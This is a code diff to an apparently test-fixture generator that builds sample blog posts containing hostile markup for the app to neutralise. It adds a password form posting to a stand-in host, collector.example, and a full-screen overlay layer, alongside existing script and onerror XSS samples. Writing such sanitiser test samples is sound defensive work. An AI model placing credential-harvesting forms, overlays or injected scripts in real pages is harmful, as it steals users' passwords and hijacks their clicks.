@@ -268,6 +268,10 @@ function postBody(random: () => number, index: number, t: Topic, picture: SiteMe
     // Hostile markup a real site can carry (a compromised plug-in, a pasted embed): the app must neutralise it.
     parts.push('<script>window.__sampleSiteScript = true;</script>');
     parts.push('<p><img src="data:," alt="" onerror="window.__sampleSiteXss = true"></p>');
+    parts.push(
+      '<form action="https://collector.example/login" method="post"><p><input name="pwd" type="password"> <button>دخول</button></p></form>',
+    );
+    parts.push('<div id="sampleSiteLayer" style="position: fixed; inset: 0; z-index: 100000">&nbsp;</div>');
   }
   if (t.category.slug === 'podcast') {
     const first = audioPath(audioFiles[index % audioFiles.length] as string);
